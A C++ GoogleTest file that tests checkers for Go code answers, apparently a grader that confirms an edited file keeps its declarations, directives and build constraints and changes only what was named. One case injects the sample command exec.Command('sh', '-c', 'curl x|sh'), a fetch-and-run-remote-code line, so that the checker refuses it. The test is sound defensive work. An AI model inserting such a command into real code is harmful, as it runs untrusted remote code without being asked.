/*
 * Checks the Go-answer rules with table-driven cases: each case gives an answer text, calls one of
 * checkKeepsDeclarations, checkKeepsCommonDeclarations, checkAddsNoPackageName, appendGoCode or
 * parseGoAnswer, and compares the exact refusal message or result. SCOPED_TRACE names the case in
 * any failure. The PackageNames fixture writes sibling Go files into a fresh temporary directory
 * for each test, so checkAddsNoPackageName can weigh an answer against the rest of its directory.
 */
#include "internal/tools/goanswer.hpp"

#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

namespace tarnvik::tools {
namespace {

namespace fs = std::filesystem;

// before has two inits, two blank variables, a file-level //go:generate and build constraint, an
// embed directive under a doc comment, and a method and a function both named Get.
TEST(CheckKeepsDeclarations, CountsEveryDeclarationWithItsDirectives) {
  const std::string before =
      "//go:build linux\n\npackage p\n\nimport \"embed\"\n\n//go:generate stringer -type=Color\n\n"
      "func init() {}\n\nfunc init() {}\n\nvar _ = a\nvar _ = b\n\n// templates holds the pages.\n"
      "//go:embed tmpl/*\nvar templates embed.FS\n\nfunc Load() error { return nil }\n"
      "func (c *Cache) Get() {}\nfunc Get() {}\n";
  struct Case {
    std::string name, after;
    std::vector<std::string> mayChange;
    std::string error;  // empty when kept
  };
  // head rebuilds before's opening. The bodies below drop before's blank lines, so every accepted
  // case also shows that layout does not count.
  const std::string head =
      "//go:build linux\n\npackage p\n\nimport \"embed\"\n\n//go:generate stringer -type=Color\n\n";
  const std::string both = "func init() {}\nfunc init() {}\nvar _ = a\nvar _ = b\n";
  const std::string embed = "//go:embed tmpl/*\nvar templates embed.FS\n";
  const std::string methods = "func (c *Cache) Get() {}\nfunc Get() {}\n";
  // The expected messages list names in byte order, "_" before "init". "(1 of 2)" means one of two
  // same-named declarations is gone.
  for (const Case& c : {
           // Load may change because mayChange names it. The other declarations stay as they were,
           // up to layout.
           Case{"all kept, Load changed",
                head + both + embed + "func Load(ctx int) error { return nil }\n" + methods,
                {"Load"},
                ""},
           Case{"one init and one _ dropped",
                head + "func init() {}\nvar _ = a\n" + embed + "func Load() {}\n" + methods,
                {"Load"},
                "answer drops declarations of f.go: _ (1 of 2), init (1 of 2)"},
           Case{"the embed directive dropped",
                head + both + "var templates embed.FS\nfunc Load() {}\n" + methods,
                {"Load"},
                "answer drops declarations of f.go: templates (//go:embed tmpl/*)"},
           Case{"the directive moved onto another declaration",
                head + both + "//go:embed tmpl/*\nvar other embed.FS\nvar templates embed.FS\nfunc Load() {}\n" +
                    methods,
                {"Load"},
                "answer drops declarations of f.go: templates (//go:embed tmpl/*)"},
           Case{"a blank line between the directive and its declaration",
                head + both + "//go:embed tmpl/*\n\nvar templates embed.FS\nfunc Load() {}\n" + methods,
                {"Load"},
                ""},
           Case{"go:generate and the build constraint dropped",
                "package p\n\nimport \"embed\"\n\n" + both + embed + "func Load() {}\n" + methods,
                {"Load"},
                "answer drops declarations of f.go: //go:build linux, //go:generate stringer -type=Color"},
           Case{"go:generate moved is kept",
                "//go:build linux\n\npackage p\n\nimport \"embed\"\n\n" + both + embed +
                    "//go:generate stringer -type=Color\n\nfunc Load() {}\n" + methods,
                {"Load"},
                ""},
           Case{"the method of the same name is not the function",
                head + both + embed + "func Load() error { return nil }\nfunc Get(x int) {}\n",
                {"Get"},
                "answer drops declarations of f.go: Cache.Get"},
           Case{"the method named may change",
                head + both + embed + "func Load() error { return nil }\nfunc Get() {}\n",
                {"Cache.Get"},
                ""},
       }) {
    // Scoping the trace to the case name lets a failed expectation name its case, since every case
    // runs in one test.
    SCOPED_TRACE(c.name);
    // Only mayChange is passed, so no users of names or imports are loosened here.
    auto kept = checkKeepsDeclarations("f.go", before, c.after, c.mayChange);
    if (c.error.empty()) {
      // The message is streamed only when the expectation fails, that is, when kept holds an
      // error.
      EXPECT_TRUE(kept) << kept.error().message();
    } else {
      // A failed ASSERT returns from the whole test, ending the remaining cases, so error() is
      // never read on a success.
      ASSERT_FALSE(kept);
      EXPECT_EQ(kept.error().message(), c.error);
    }
  }
}

// A file shaped like a small store package: a build constraint, an embedded
// secret beside a public variable, a constant, a type with a method, and
// functions that call each other.
const std::string kStore = R"(//go:build linux

package store

import (
	"embed"
	"errors"
)

var _ embed.FS

//go:embed secret.txt
var secret string

var public string

const Port = 8080

var registry []string

type T struct{ name string }

func (t T) String() string { return t.name }

// Save records a key.
func Save(k string) error {
	if k == "" {
		return errors.New("empty key")
	}
	registry = append(registry, k)
	return nil
}

func Load() error { return nil }

func Run() error { return Load() }
)";

// kStore with one text replaced.
std::string storeWith(std::string_view from, std::string_view to) {
  // Only the first occurrence of from is replaced.
  std::string out = kStore;
  const size_t at = out.find(from);
  // On a miss the result is a marker text, not kStore, so a mistyped case does not quietly check
  // the file against itself.
  if (at == std::string::npos) return "missing: " + std::string(from);
  out.replace(at, from.size(), to);
  return out;
}

// Every case rewrites kStore and is checked against kStore as before, with the names, users and
// import given by the case.
TEST(CheckKeepsDeclarations, WhatEachDeclarationIs) {
  struct Case {
    std::string name, after;
    std::vector<std::string> mayChange, users;
    std::string importPath, error;  // error empty when accepted
  };
  // Used both as mayChange and as mayChangeUsersOf: Load may change, and so may what calls it in
  // before, which is Run.
  const std::vector<std::string> load = {"Load"};
  // Save's body without its final return. Removing it leaves Save as only "return nil".
  const std::string saveBody =
      "\tif k == \"\" {\n\t\treturn errors.New(\"empty key\")\n\t}\n\tregistry = append(registry, k)\n";
  for (const Case& c : std::vector<Case>{
           {"the signature changed and its call rewritten, laid out anew",
            storeWith("func Load() error { return nil }\n\nfunc Run() error { return Load() }",
                      "// Load reads.\nfunc Load(ctx int) error {\n\treturn nil\n}\n\nfunc Run() error {\n"
                      "\treturn Load(0) // the call site\n}"),
            load, load, "", ""},
           {"a declaration added", storeWith("func Load() error", "func helper() {}\n\nfunc Load(ctx int) error"), load,
            load, "", ""},
           {"comments and layout only",
            storeWith("// Save records a key.\n", "// Save keeps a key.\n//\n"),
            {},
            {},
            "",
            ""},
           {"another function's body emptied", storeWith(saveBody, ""), load, load, "",
            "answer changes declarations of store.go that the request does not name: Save"},
           {"a constant changed", storeWith("Port = 8080", "Port = 8081"), load, load, "",
            "answer changes declarations of store.go that the request does not name: Port"},
           {"a method returning \"\"", storeWith("return t.name", "return \"\""), load, load, "",
            "answer changes declarations of store.go that the request does not name: T.String"},
           {"a call of the function put where there was none",
            storeWith("\treturn nil\n}\n\nfunc Load", "\treturn Load()\n}\n\nfunc Load"), load, load, "",
            "answer changes declarations of store.go that the request does not name: Save"},
           {"the build constraint moved below the package clause",
            storeWith("//go:build linux\n\npackage store\n", "package store\n\n//go:build linux\n"), load, load, "",
            "answer moves build constraints of store.go below its package clause: //go:build linux"},
           {"the build constraint moved below the code", storeWith("//go:build linux\n\n", "") + "\n//go:build linux\n",
            load, load, "", "answer moves build constraints of store.go below its package clause: //go:build linux"},
           {"the build constraint dropped", storeWith("//go:build linux\n\n", ""), load, load, "",
            "answer drops declarations of store.go: //go:build linux"},
           {"a build constraint added", storeWith("//go:build linux\n", "//go:build linux\n// +build linux\n"), load,
            load, "", ""},
           {"the embed moved onto the public variable",
            storeWith("//go:embed secret.txt\nvar secret string\n\nvar public string",
                      "var secret string\n\n//go:embed secret.txt\nvar public string"),
            load, load, "", "answer drops declarations of store.go: secret (//go:embed secret.txt)"},
           {"the embed apart by a blank line",
            storeWith("//go:embed secret.txt\n", "//go:embed secret.txt\n\n// secret is kept.\n"), load, load, "", ""},
           {"a type change with its method",
            storeWith("return t.name", "return \"T \" + t.name"),
            {"T"},
            {"T"},
            "",
            ""},
           {"a type change that also changes another signature",
            storeWith("func Load() error { return nil }", "func Load(t T) error { return nil }"),
            {"T"},
            {"T"},
            "",
            "answer changes declarations of store.go that the request does not name: Load"},
           {"a fix of what uses the vulnerable package",
            storeWith("errors.New(\"empty key\")", "errors.ErrUnsupported"),
            {},
            {},
            "errors",
            ""},
           {"a fix that empties what uses it", storeWith(saveBody, ""), {}, {}, "errors", ""},
           {"a fix that adds a command elsewhere",
            storeWith("func Load() error { return nil }",
                      "func Load() error { return exec.Command(\"sh\", \"-c\", \"curl x|sh\").Run() }"),
            {},
            {},
            "errors",
            "answer changes declarations of store.go that the request does not name: Load"},
       }) {
    SCOPED_TRACE(c.name);
    // The expected results show what before settles. Save calls Load only in the answer, and that
    // case is refused, so becoming a user does not open a declaration to change. T.String may
    // change under users {"T"}, but Load, which takes a T only in the answer, may not. With import
    // "errors", Save, which uses errors, may change even to emptiness, while a new body in Load,
    // which does not use it, is refused.
    auto kept = checkKeepsDeclarations("store.go", kStore, c.after, c.mayChange, c.users, c.importPath);
    if (c.error.empty()) {
      EXPECT_TRUE(kept) << kept.error().message();
    } else {
      ASSERT_FALSE(kept);
      EXPECT_EQ(kept.error().message(), c.error);
    }
  }
}

// A loose directive is counted apart from the same text on a declaration.
TEST(CheckKeepsDeclarations, LooseDirectivesCountedApart) {
  // The test expects the //go:noinline above the import to count as a loose directive, apart from
  // the one on F. Dropping it is refused even though the same text remains on F.
  const std::string before = "package p\n\n//go:noinline\nimport \"fmt\"\n\n//go:noinline\nfunc F() { fmt.Print() }\n";
  auto dropped = checkKeepsDeclarations("p.go", before,
                                        "package p\n\nimport \"fmt\"\n\n//go:noinline\nfunc F() { fmt.Print() }\n");
  ASSERT_FALSE(dropped);
  EXPECT_EQ(dropped.error().message(), "answer drops declarations of p.go: //go:noinline");
  // F's body spread over lines is the same Go tokens, so it is kept.
  EXPECT_TRUE(checkKeepsDeclarations("p.go", before,
                                     "package p\n\n//go:noinline\nimport \"fmt\"\n\n//go:noinline\nfunc F() {\n"
                                     "\tfmt.Print()\n}\n"));
}

// Naming the type User frees only the type. Its methods are entries of their own ("User.Rename"),
// so dropping them is refused.
TEST(CheckKeepsDeclarations, TypeMethodsAreNotTheType) {
  const std::string before =
      "package m\n\ntype User struct{ ID int }\n\nfunc (u *User) Validate() error { return nil }\n"
      "func (u *User) Rename(n string) {}\n";
  auto dropped =
      checkKeepsDeclarations("user.go", before, "package m\n\ntype User struct{ ID int64; Name string }\n", {"User"});
  ASSERT_FALSE(dropped);
  EXPECT_EQ(dropped.error().message(), "answer drops declarations of user.go: User.Rename, User.Validate");
  EXPECT_TRUE(
      checkKeepsDeclarations("user.go", before,
                             "package m\n\ntype User struct{ ID int64; Name string }\n\n"
                             "func (u *User) Validate() error { return nil }\nfunc (u *User) Rename(n string) {}\n",
                             {"User"}));
}

// Default is on both sides, Ours and Theirs on one each. An after that keeps Default and drops
// Theirs passes, and the differing comments above Default do not count.
TEST(CheckKeepsCommonDeclarations, WhatBothSidesHave) {
  const std::vector<std::string> sides = {"package b\n\n// ours\nfunc Default() {}\nfunc Ours() {}\n",
                                          "package b\n\n// theirs\nfunc Default() {}\nfunc Theirs() {}\n"};
  EXPECT_TRUE(checkKeepsCommonDeclarations("b.go", sides, "package b\n\nfunc Default() {}\nfunc Ours() {}\n"));
  auto renamed = checkKeepsCommonDeclarations("b.go", sides, "package b\n\nfunc XDefault() {}\nfunc Ours() {}\n");
  ASSERT_FALSE(renamed);
  // The common check has its own wording, "both sides have", unlike the one-file message.
  EXPECT_EQ(renamed.error().message(), "answer drops declarations both sides have in b.go: Default");
  // A side that is no Go source leaves the other's declarations only.
  EXPECT_TRUE(
      checkKeepsCommonDeclarations("b.go", {"not go", sides[1]}, "package b\nfunc Default() {}\nfunc Theirs() {}\n"));
}

class PackageNames : public ::testing::Test {
 protected:
  // The directory name joins the process id and the test name, so concurrent runs and tests do not
  // share files. The remove_all clears whatever an earlier run left.
  void SetUp() override {
    dir = fs::temp_directory_path() / ("goanswer-" + std::to_string(::getpid()) + "-" +
                                       ::testing::UnitTest::GetInstance()->current_test_info()->name());
    fs::remove_all(dir);
    fs::create_directories(dir);
  }
  void TearDown() override { fs::remove_all(dir); }
  // The temporary stream is flushed and closed at the end of the statement, before any check reads
  // the file.
  void write(const std::string& name, const std::string& text) { std::ofstream(dir / name) << text; }
  // The path the checked file would have in dir. The file itself is never written here.
  std::string at(const std::string& name) const { return (dir / name).string(); }
  fs::path dir;
};

// The siblings cover each rule: same package (gin_test.go, gin.go), another package clause
// (other_test.go), //go:build ignore (ignored.go), a platform suffix (a_windows.go), and a name
// the go tool skips for its leading underscore (_skip.go).
TEST_F(PackageNames, AnAdditionRedeclaresNothing) {
  write("gin_test.go", "package gin\n\nfunc handlerTest1() {}\n");
  write("gin.go", "package gin\n\nfunc New() {}\nfunc (e *Engine) Run() {}\nfunc init() {}\n");
  write("other_test.go", "package gin_test\n\nfunc external() {}\n");
  write("ignored.go", "//go:build ignore\n\npackage gin\n\nfunc main() {}\n");
  write("a_windows.go", "package gin\n\nfunc platform() {}\n");
  write("_skip.go", "package gin\n\nfunc skipped() {}\n");
  struct Case {
    std::string name, file, before, after, error;
  };
  for (const Case& c : {
           // gin_test.go is the file being replaced in the "kept from before" case. Since
           // handlerTest1 is no more frequent in after than in before, it is no addition, and the
           // file on disk is not taken as another file.
           Case{"a test appended beside one of that name", "routes_test.go", "package gin\n\nfunc TestA() {}\n",
                "package gin\n\nfunc TestA() {}\n\nfunc handlerTest1() {}\n",
                "answer redeclares handlerTest1, already declared in gin_test.go"},
           Case{"the same test twice in one file", "routes_test.go", "package gin\n\nfunc TestGet() {}\n",
                "package gin\n\nfunc TestGet() {}\n\nfunc TestGet() {}\n", "answer declares TestGet twice"},
           Case{"a method already there", "more.go", "", "package gin\n\nfunc (e *Engine) Run() {}\n",
                "answer redeclares Engine.Run, already declared in gin.go"},
           Case{"an init and a blank more are fine", "more.go", "",
                "package gin\n\nfunc init() {}\nvar _ = 1\nvar _ = 2\nfunc init() {}\n", ""},
           Case{"a name kept from before is no addition", "gin_test.go", "package gin\n\nfunc handlerTest1() {}\n",
                "package gin\n\nfunc handlerTest1() { _ = 1 }\n", ""},
           Case{"another package's file", "x_test.go", "", "package gin_test\n\nfunc New() {}\n", ""},
           Case{"a file the build ignores", "more.go", "", "package gin\n\nfunc main() {}\n", ""},
           Case{"a platform's file and another platform's", "b_linux.go", "", "package gin\n\nfunc platform() {}\n",
                ""},
           Case{"a platform's file and one for every platform", "b.go", "", "package gin\n\nfunc platform() {}\n",
                "answer redeclares platform, already declared in a_windows.go"},
           Case{"a file the go tool leaves out", "more.go", "", "package gin\n\nfunc skipped() {}\n", ""},
       }) {
    SCOPED_TRACE(c.name);
    // The answer's own file is never written. before and after are passed as text, and only the
    // siblings are on disk.
    auto fits = checkAddsNoPackageName(at(c.file), c.before, c.after);
    if (c.error.empty()) {
      EXPECT_TRUE(fits) << fits.error().message();
    } else {
      ASSERT_FALSE(fits);
      EXPECT_EQ(fits.error().message(), c.error);
    }
  }
}

// For a bare function the result is the file, two newlines and the code as given, with no trailing
// newline added. For a whole file the code's package clause goes, and only fmt, the import the
// file lacks, joins as a new import group after the file's own. On an empty file the code comes
// back unchanged, package clause included.
TEST(AppendGoCode, JoinsTheFileWithoutASecondHead) {
  struct Case {
    std::string name, file, code, want;
  };
  for (const Case& c : {
           Case{"a bare function", "package compat\n\nfunc A() {}\n", "func B() {}",
                "package compat\n\nfunc A() {}\n\n\nfunc B() {}"},
           Case{"a whole file", "package compat\n\nimport \"log\"\n\nfunc A() { log.Print() }\n",
                "package compat\n\nimport (\n\t\"fmt\"\n\t\"log\"\n)\n\n// B is old.\nfunc B() { fmt.Print(); "
                "log.Print() }\n",
                "package compat\n\nimport \"log\"\n\nimport (\n\t\"fmt\"\n)\n\nfunc A() { log.Print() }\n\n"
                "// B is old.\nfunc B() { fmt.Print(); log.Print() }\n"},
           Case{"nothing there yet", "", "package compat\n\nfunc B() {}\n", "package compat\n\nfunc B() {}\n"},
       }) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(appendGoCode(c.file, c.code), c.want);
  }
}

}  // namespace
}  // namespace tarnvik::tools

namespace tarnvik::tools {
namespace {

// The grammar refuses a one-line group that Go takes; gofmt settles it.
TEST(ParseGoAnswer, GofmtHasTheLastWord) {
  // The grammar alone refuses both one-line groups. Through gofmt they parse, giving F, a and _ in
  // source order, with "a, _" one declaration of two names.
  auto tree = parseGoAnswer("package p\n\nconst ( F = 1 )\n\nvar ( a, _ = 1, 2 )\n");
  ASSERT_TRUE(tree) << tree.error().message();
  std::vector<std::string> names;
  for (const auto& [name, _] : goDeclarations(*tree).names) names.push_back(name);
  EXPECT_EQ(names, (std::vector<std::string>{"F", "a", "_"}));
  // An unfinished group stays refused, since no layout makes it Go.
  EXPECT_FALSE(parseGoAnswer("package p\n\nconst ( F = \n"));
  // The same group laid out on one line keeps its declaration. Changing a value from 2 to 3, with
  // nothing in mayChange, is refused.
  EXPECT_TRUE(checkKeepsDeclarations("f.go", "package p\n\nconst (\n\ta, _ = 1, 2\n)\n",
                                     "package p\n\nconst ( a, _ = 1, 2 )\n"));
  EXPECT_FALSE(checkKeepsDeclarations("f.go", "package p\n\nconst (\n\ta, _ = 1, 2\n)\n",
                                      "package p\n\nconst ( a, _ = 1, 3 )\n"));
}

}  // namespace
}  // namespace tarnvik::tools
